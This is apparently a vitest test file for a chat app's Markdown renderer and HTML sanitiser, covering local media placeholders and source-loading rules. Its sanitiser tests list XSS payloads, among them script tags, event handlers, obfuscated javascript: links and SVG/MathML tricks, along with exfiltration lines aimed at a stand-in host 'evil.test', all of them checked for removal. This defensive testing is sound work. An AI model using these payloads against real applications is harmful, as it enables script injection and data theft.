// @vitest-environment jsdom
import { describe, expect, it } from "vitest";
import { localReference } from "./localReference";
import { parseMarkdown } from "./markdownParser";
import { MarkdownAssembly, renderMarkdown } from "./renderMarkdown";
import { isLoadableSource } from "./sanitize";

function rendered(markdown: string): HTMLElement {
  const holder = document.createElement("div");
  holder.innerHTML = renderMarkdown(markdown);
  return holder;
}

const placeholders = (holder: HTMLElement) =>
  [...holder.querySelectorAll<HTMLElement>("[data-tavo-media-source]")].map((element) => ({
    source: element.dataset.tavoMediaSource,
    kind: element.dataset.tavoMediaKind,
    alt: element.dataset.tavoMediaAlt,
  }));

const MEDIA_ID = "0123456789abcdef".repeat(4);

describe("the sanitiser", () => {
  // Each hostile input, and what must not survive it.
  it.each([
    ["a script element", "<script>window.pwned = 1</script>hi", "script"],
    ["an inline event handler", '<img src="x" onerror="window.pwned = 1">', "[onerror]"],
    ["an event handler on a link", '<a href="https://a.test" onclick="x()">a</a>', "[onclick]"],
    ["a javascript: link", "[click](javascript:alert(1))", "a[href^='javascript']"],
    ["a javascript: link in raw HTML with entities", '<a href="jav&#x61;script:alert(1)">x</a>', "a[href*='script:']"],
    ["a form", '<form action="https://evil.test"><input name="q"><button>go</button></form>', "form, input, button"],
    ["a button with formaction", '<button formaction="https://evil.test">x</button>', "button, [formaction]"],
    ["a frame", '<iframe src="https://evil.test"></iframe>', "iframe"],
    ["an object", '<object data="https://evil.test/x.swf"></object>', "object, embed"],
    ["a meta refresh", '<meta http-equiv="refresh" content="0;url=https://evil.test">', "meta"],
    ["a base element", '<base href="https://evil.test/">', "base"],
    ["a style element", "<style>body{background:url(https://evil.test/x)}</style>", "style"],
    ["a style attribute loading a remote image", '<p style="background:url(https://evil.test/x)">x</p>', "[style]"],
    ["SVG with script and remote image", '<svg><script>x()</script><image href="https://evil.test/x.png"/></svg>', "svg, script, image"],
    ["SVG with an animated link", '<svg><a><animate attributeName="href" to="javascript:alert(1)"/><text>x</text></a></svg>', "svg, animate"],
    ["MathML", '<math><mi xlink:href="javascript:alert(1)">x</mi></math>', "math"],
    ["nested markup re-forming a script", "<scr<script>ipt>alert(1)</scr</script>ipt>", "script"],
    ["a remote video", '<video src="https://evil.test/v.mp4" poster="https://evil.test/p.png"></video>', "video, [poster]"],
    ["an audio element", '<audio src="https://evil.test/a.mp3"></audio>', "audio"],
    ["srcset on an allowed image", `<img src="data:image/png;base64,AA==" srcset="https://evil.test/x.png 2x">`, "[srcset]"],
    ["a link with ping", '<a href="https://a.test" ping="https://evil.test">x</a>', "[ping]"],
  ])("removes %s", (_name, markdown, selector) => {
    const holder = rendered(markdown);
    expect(holder.querySelector(selector)).toBeNull();
    expect(holder.innerHTML).not.toMatch(/evil\.test\/x\.png 2x|onerror|onclick|javascript:/i);
  });

  it("shows a remote image as a link to its address, so the reply cannot send data out through it", () => {
    const holder = rendered("![chart](https://evil.test/leak?secret=1)");
    expect(holder.querySelector("img")).toBeNull();
    const link = holder.querySelector("a")!;
    expect(link.getAttribute("href")).toBe("https://evil.test/leak?secret=1");
    expect(link.textContent).toBe("chart");
    expect(rendered("![](//evil.test/x.png)").querySelector("img")).toBeNull();
  });

  it("keeps images from the media scheme and data images, and keeps data attributes", () => {
    const holder = rendered(`![a](tavo-media://localhost/${MEDIA_ID}) ![b](data:image/png;base64,iVBORw0KGgo=)`);
    expect([...holder.querySelectorAll("img")].map((image) => image.getAttribute("alt"))).toEqual(["a", "b"]);
    expect(placeholders(holder)).toEqual([]);
    expect(rendered('<span data-note="x">y</span>').querySelector("[data-note]")).not.toBeNull();
  });

  it("renders GitHub-flavoured Markdown with single line breaks", () => {
    const holder = rendered("line one\nline two\n\n| a | b |\n|---|---|\n| 1 | 2 |\n\n~~gone~~\n\n```js\nconst x = 1;\n```");
    expect(holder.querySelector("p br")).not.toBeNull();
    expect(holder.querySelector("table td")?.textContent).toBe("1");
    expect(holder.querySelector("del")?.textContent).toBe("gone");
    expect(holder.querySelector("pre code")?.textContent).toBe("const x = 1;\n");
  });
});

describe("local media in messages", () => {
  it("turns a local image into a preview placeholder, lifting it out of its link", () => {
    const holder = rendered("[![shot](/home/me/shot.png)](https://a.test)");
    expect(placeholders(holder)).toEqual([{ source: "/home/me/shot.png", kind: "image", alt: "shot" }]);
    expect(holder.querySelector("a")).toBeNull();
  });

  it("turns local videos into video placeholders, also through their first source", () => {
    const holder = rendered('<video src="clip.mp4"></video><video><source src="/tmp/b.webm"></video>');
    expect(placeholders(holder)).toEqual([
      { source: "clip.mp4", kind: "video", alt: "" },
      { source: "/tmp/b.webm", kind: "video", alt: "" },
    ]);
  });

  it("previews links to local documents by extension, in any case, and leaves other links", () => {
    const holder = rendered("[notes](docs/NOTES.MD) and [plan](/tmp/plan.doc) and [site](https://a.test/x.pdf)");
    expect(placeholders(holder)).toEqual([{ source: "docs/NOTES.MD", kind: "file", alt: "notes" }]);
    expect([...holder.querySelectorAll("a")].map((link) => link.getAttribute("href"))).toEqual(["/tmp/plan.doc", "https://a.test/x.pdf"]);
  });

  it("decodes a percent-encoded path and leaves a malformed one as an ordinary element", () => {
    expect(placeholders(rendered("![a](/tmp/my%20shot.png)"))).toEqual([{ source: "/tmp/my shot.png", kind: "image", alt: "a" }]);
    const malformed = rendered("![a](/tmp/bad%zz.png)");
    expect(placeholders(malformed)).toEqual([]);
  });
});

describe("a message read in pieces", () => {
  it("reads raw HTML and all after it as one, so what it opens holds what follows", () => {
    const text = `Intro.\n\n<details>\n\n${"Inside.\n\n".repeat(30)}</details>\n\nAfter.\n`;
    const pieces = parseMarkdown(text, 16);
    expect(pieces.length).toBeGreaterThan(5);
    const assembly = new MarkdownAssembly();
    const holder = document.createElement("div");
    holder.append(...pieces.flatMap((piece) => assembly.add(piece)), ...assembly.finish());
    expect(holder.querySelectorAll("details p")).toHaveLength(30);
    expect(holder.innerHTML).toBe(renderMarkdown(text));
  });
});

describe("the local-reference rule", () => {
  it.each([
    ["", null],
    ["//host/x.png", null],
    ["HTTPS://a.test/x.png", null],
    ["data:image/png;base64,AA", null],
    ["blob:tavo-app://x", null],
    ["tavo-media://localhost/x", null],
    ["mailto:a@b.test", null],
    ["custom+x.y-z:thing", null],
    ["file:///tmp/a%20b.png", "file:///tmp/a%20b.png"],
    ["C:\\Users\\me\\a.png", "C:\\Users\\me\\a.png"],
    ["c:/Users/me/a.png", "c:/Users/me/a.png"],
    ["/tmp/a%20b.png", "/tmp/a b.png"],
    ["images/a.png", "images/a.png"],
    ["/tmp/%E0%A4%A.png", null],
  ])("%j gives %j", (reference, path) => {
    expect(localReference(reference)).toBe(path);
  });
});

describe("loadable sources", () => {
  const origin = "tavo-app://localhost/index.html";
  it.each([
    [`tavo-media://localhost/${MEDIA_ID}`, true],
    [`tavo-media://localhost/${MEDIA_ID}?x`, false],
    ["data:image/png;base64,AA==", true],
    ["data:text/html,<script>", false],
    ["tavo-app://localhost/avatars/a.png", true],
    ["https://evil.test/x.png", false],
    ["//evil.test/x.png", false],
    ["avatars/a.png", true],
    ["tavo-app://elsewhere/a.png", false],
  ])("%j: %s", (source, loadable) => {
    expect(isLoadableSource(source, origin)).toBe(loadable);
  });
});
